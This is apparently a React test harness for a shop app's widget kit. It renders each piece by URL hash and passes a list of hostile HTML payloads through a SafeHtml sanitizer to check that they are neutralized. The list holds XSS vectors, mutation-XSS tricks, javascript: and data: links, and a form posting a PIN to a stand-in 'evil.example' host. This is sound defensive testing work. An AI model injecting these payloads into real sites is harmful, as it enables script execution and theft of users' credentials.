// Renders one kit piece, chosen by location.hash, for browser tests and for looking at.
//   #safe-html  the hostile payloads, each through SafeHtml
//   #kit        every kit piece in one column
//   #receipt-settings, #receipts  see receipts.tsx
import { StrictMode, useState } from 'react';
import { createRoot } from 'react-dom/client';
import '../../src/core/theme.css';
import bolt from '@material-symbols/svg-400/outlined/bolt.svg?raw';
import { AccountServerDropdown } from '../../src/core/widgets/account_inputs';
import { CodeInput } from '../../src/core/widgets/code_input';
import { PinKeypad } from '../../src/core/widgets/pin_keypad';
import { ProductIcon } from '../../src/core/widgets/product_icon';
import { SafeHtml } from '../../src/core/widgets/safe_html';
import { TopupGuideContent } from '../../src/core/widgets/topup_guide';
import { UserPhoto } from '../../src/core/widgets/user_photo';
import { AppArt, GameArt, UiArt, WalletIcon } from '../../src/core/widgets/art';
import { ATLAS_SLUGS } from '../../src/core/widgets/atlas';
import { ActionButton, Panel, Pill, PromoBanner, SectionTitle, StatusPill } from '../../src/core/widgets/kit';
import { ReceiptSettingsHarness, ReceiptsHarness } from './receipts';

/** Every payload tries to run code (setting window.__pwned or opening a dialog), load a document or move the page. */
const HOSTILE_PAYLOADS: string[] = [
  '<script>window.__pwned = "script"</script>',
  '<img src="/missing.png" onerror="window.__pwned = \'onerror\'">',
  '<img src=x onerror=alert(1)>',
  '<svg><script>window.__pwned = "svg"</script></svg>',
  '<svg onload="window.__pwned = \'svg onload\'"></svg>',
  '<details open ontoggle="window.__pwned = \'toggle\'">x</details>',
  '<a id="js" href="javascript:window.__pwned = \'js link\'">javascript link</a>',
  '<a id="js2" href=" JaVaScRiPt:alert(1)">javascript link, hidden</a>',
  '<a id="data" href="data:text/html,<script>alert(1)</script>">data link</a>',
  '<a id="intent" href="intent://scan/#Intent;scheme=zxing;end">intent link</a>',
  '<a id="vb" href="vbscript:msgbox(1)">vbscript link</a>',
  '<iframe src="https://evil.example/frame"></iframe>',
  '<iframe srcdoc="<script>parent.__pwned = \'srcdoc\'</script>"></iframe>',
  '<object data="https://evil.example/object"></object><embed src="https://evil.example/embed">',
  '<form action="https://evil.example/steal"><input name="pin" value="123456"><button id="submit">Kirim</button></form>',
  '<base href="https://evil.example/"><a id="based" href="/relative">relative under a base</a>',
  '<meta http-equiv="refresh" content="0;url=https://evil.example/refresh">',
  '<link rel="stylesheet" href="https://evil.example/sheet.css">',
  '<style>body { background: red !important } #root { display: none }</style>',
  '<div id="cover" style="position: fixed; inset: 0; z-index: 2147483647; background: rgba(255,0,0,.5)">cover</div>',
  '<div style="position:absolute !important; top:0; left:0; width:100vw; height:100vh">absolute</div>',
  '<div style="--p: fixed; position: var(--p); inset: 0; background: rgba(255,0,0,.5)">fixed through a custom property</div>',
  '<div style="--p: fixed"><p style="position: var(--p); inset: 0">fixed through a parent\'s custom property</p></div>',
  '<div style="position: f\\69xed; inset: 0">fixed written with an escape</div>',
  '<noscript><p title="</noscript><img src=x onerror=window.__pwned=\'mxss\'>"></p></noscript>',
  '<math><mtext><table><mglyph><style><img src=x onerror=window.__pwned=\'math\'>',
  '<a href="https://pelvanora.example/promo" id="ok-https">allowed link</a> <a href="mailto:cs@pelvanora.example" id="ok-mail">mail</a> <a href="tel:0811" id="tel">tel</a>',
];

/**
 * Puts the hostile payloads into one document, each in a section whose test id is 'payload-' plus
 * its place in the list: payload-0 is the script tag, payload-5 the details element. An entry
 * added in the middle shifts the ids after it, so new ones belong at the end. As the sections
 * share a page, an effect that gets out of its own section, such as a cover over the screen or a
 * style rule for body, would show on the title and the neighbours too. The guide section sends a
 * phone link and 3000-pixel-wide content through TopupGuideContent instead.
 */
function SafeHtmlPage() {
  return (
    <main style={{ padding: 12 }}>
      <h1 data-testid="harness-title" style={{ fontSize: 16 }}>
        hostile html
      </h1>
      {HOSTILE_PAYLOADS.map((html, i) => (
        <section key={i} data-testid={'payload-' + i} style={{ border: '1px dashed #ccd', margin: '8px 0', padding: 6 }}>
          <SafeHtml html={html} baseUrl="https://shop.example/api" />
        </section>
      ))}
      <section data-testid="guide">
        <TopupGuideContent
          content={'<p>Hubungi <b>CS</b> di <a id="guide-tel" href="tel:0811">0811</a></p><img src="/wide.png" width="3000"><table style="width:3000px"><tr><td>lebar</td></tr></table>'}
          baseUrl="https://shop.example/api"
        />
      </section>
    </main>
  );
}

/**
 * Takes the place of the app's store for the wallet, app and product art below, with just two
 * members. Its balance icon points to a picture meant to be missing, so the wallet shows how it
 * copes with a failed load. The AppArt piece asks for the key "none", which this appearance
 * doesn't have, and so covers the case of no configured picture.
 */
const fakeStore = {
  appearance: { balance_icon: '/missing-balance.png' } as Record<string, unknown>,
  // Returns the path unchanged, so '/missing-balance.png' is requested from the address that
  // serves the harness and not from a shop backend.
  imageUrl: (v: string) => v,
};

/**
 * Builds the smallest game the art needs, with the slug doubling as the name. `extra` is spread
 * last and wins over both: game('broken', { color: '16A34A' }) has slug and name 'broken' plus
 * that colour, and a name in `extra` would replace the slug's.
 */
const game = (slug: string, extra: Record<string, unknown> = {}) => ({ slug, name: slug, ...extra });

/**
 * Joins the code boxes and the keypad through one PIN held here: the boxes are read-only and show
 * it, the keypad changes it. `compact` reaches only the keypad. The kit page mounts this twice,
 * and each copy keeps its own PIN, but both pass the same test id, so a test has to say which of
 * the two it means.
 */
function CodeAndKeypad({ compact }: { compact: boolean }) {
  // Two digits from the start show filled and empty boxes side by side. The updater works on the
  // latest value, so quick taps aren't lost: 3, 4, 5, 6, 7 turn '12' into '123456' and the 7 is
  // ignored, since six is the limit. 'back' on an empty PIN leaves it empty, because slicing an
  // empty text gives an empty text.
  const [pin, setPin] = useState('12');
  return (
    <div style={{ display: 'grid', gap: 16 }}>
      <CodeInput label="PIN 6 digit" value={pin} onChange={setPin} obscure readOnly testId="code-pin" />
      <PinKeypad
        compact={compact}
        onKey={(key) => setPin((p) => (key === 'back' ? p.slice(0, -1) : p.length < 6 ? p + key : p))}
      />
    </div>
  );
}

/**
 * Shows the kit pieces in the states that are hard to reach in the app: busy and disabled buttons,
 * labels too long for their place, pictures that fail to load, users without a photo. Most
 * handlers do nothing, as only the look matters here; the code field, the keypads and the open
 * server list do respond. Groups that tests look into carry a test id on their wrapper.
 */
function KitPage() {
  const [code, setCode] = useState('');
  // An empty value matches neither option, so the first dropdown starts with nothing chosen while
  // `showError` is set. It keeps that prop after a choice, as nothing here turns it off.
  const [server, setServer] = useState('');
  // One list serves both dropdowns: the open one and the locked one, which is fixed on 'os_asia'.
  // The second label is far too long on purpose, to show what the field does with a name that
  // doesn't fit.
  const serverGame = { server_options: [{ value: 'os_asia', label: 'Asia' }, { value: 'os_euro', label: 'Europe (sangat panjang sekali namanya)' }] };
  return (
    <main style={{ padding: 16, display: 'grid', gap: 14 }} data-testid="kit">
      <SectionTitle title="Judul bagian" />
      <Panel>
        <div data-testid="panel-child">Isi panel dengan padding 16</div>
      </Panel>
      <div style={{ display: 'flex', gap: 8, flexWrap: 'wrap' }} data-testid="pills">
        <Pill text="PROMO" color="#0878FF" />
        <StatusPill status="success" />
        <StatusPill status="failed" />
        <StatusPill status="refunded" />
        <StatusPill status="awaiting_payment" />
      </div>
      <div data-testid="action-orange">
        <ActionButton label="Beli sekarang" onPressed={() => {}} />
      </div>
      <ActionButton icon={bolt} label="Bayar dengan saldo" blue onPressed={() => {}} />
      <ActionButton label="Memproses" busy onPressed={() => {}} />
      <ActionButton label="Tidak aktif" />
      <div style={{ display: 'flex', gap: 10 }}>
        <ActionButton label="Bayar sekarang dengan label yang panjang" fontSize={12} onPressed={() => {}} />
        <ActionButton label="Ya, keluar" fontSize={13} onPressed={() => {}} />
      </div>
      <PromoBanner promo demo radius={22} />
      <PromoBanner promo radius={22} />
      <PromoBanner qris demo radius={0} onTap={() => {}} />
      <PromoBanner demo radius={12} />
      <div style={{ display: 'flex', gap: 8, flexWrap: 'wrap' }} data-testid="games">
        {ATLAS_SLUGS.map((slug) => (
          <GameArt key={slug} game={game(slug)} size={64} radius={16} />
        ))}
        <GameArt game={game('pulsa-telkomsel', { color: 'DC2626' })} size={64} radius={16} />
        <GameArt game={game('broken', { image_url: '/missing.png', color: '16A34A' })} size={64} radius={16} />
        <GameArt game={game('nocolor')} size={64} radius={16} />
      </div>
      <div style={{ width: 140, height: 100 }}>
        <GameArt game={game('valorant')} radius={16} />
      </div>
      <div style={{ display: 'flex', gap: 8, flexWrap: 'wrap', alignItems: 'center' }} data-testid="ui">
        {[0, 1, 2, 3, 4, 5].map((s) => (
          <UiArt key={s} slot={s} size={48} radius={12} />
        ))}
        <WalletIcon store={fakeStore} size={32} />
        <WalletIcon store={fakeStore} points size={32} />
        <AppArt store={fakeStore} appearanceKey="none" slot={0} size={40} />
        <ProductIcon store={fakeStore} label="Diamonds" size={25} />
        <ProductIcon store={fakeStore} label="Skin" size={25} />
        <ProductIcon store={fakeStore} icon="/missing-icon.png" label="Top Up" size={88} />
      </div>
      <div style={{ display: 'flex', gap: 12, alignItems: 'center' }}>
        <UserPhoto user={{}} size={43} />
        <UserPhoto user={{ avatar_url: '/missing-avatar.png' }} size={92} />
        <UserPhoto user={{ avatar_url: '' }} size={76} />
      </div>
      <CodeInput label="Kode OTP email" value={code} onChange={setCode} testId="code-otp" />
      <CodeAndKeypad compact={false} />
      <CodeAndKeypad compact />
      <div data-testid="server">
        <AccountServerDropdown
          game={serverGame}
          value={server}
          onChange={setServer}
          label="Server"
          placeholder="Pilih server"
          showError
        />
      </div>
      <AccountServerDropdown game={serverGame} value="os_asia" onChange={() => {}} label="Server (terkunci)" enabled={false} />
      <Panel>
        <TopupGuideContent
          content={'Buka aplikasi game\nSalin ID akun\nHarga < Rp 10.000 & "hemat"'}
          baseUrl="https://shop.example/api"
        />
      </Panel>
    </main>
  );
}

/**
 * Picks the page from the address while rendering. Nothing here listens for hash changes, so an
 * open harness keeps its page when only the hash is edited, until it is reloaded.
 */
function Page() {
  // Drops the leading '#' and anything from the first '?', which leaves room for options behind
  // the name: '#receipts?x=1' selects 'receipts'.
  const route = location.hash.replace(/^#/, '').split('?')[0];
  if (route === 'safe-html') return <SafeHtmlPage />;
  if (route === 'receipt-settings') return <ReceiptSettingsHarness />;
  if (route === 'receipts') return <ReceiptsHarness />;
  // Reached by '#kit', by an empty hash and by any unknown name, so a mistyped route shows the kit
  // and not an error.
  return <KitPage />;
}

// The cast only satisfies the compiler: without a #root element, createRoot throws. In a
// development build StrictMode renders components twice and runs their effects an extra time, so a
// piece that doesn't clean up after itself tends to show it here.
createRoot(document.getElementById('root') as HTMLElement).render(
  <StrictMode>
    <Page />
  </StrictMode>,
);
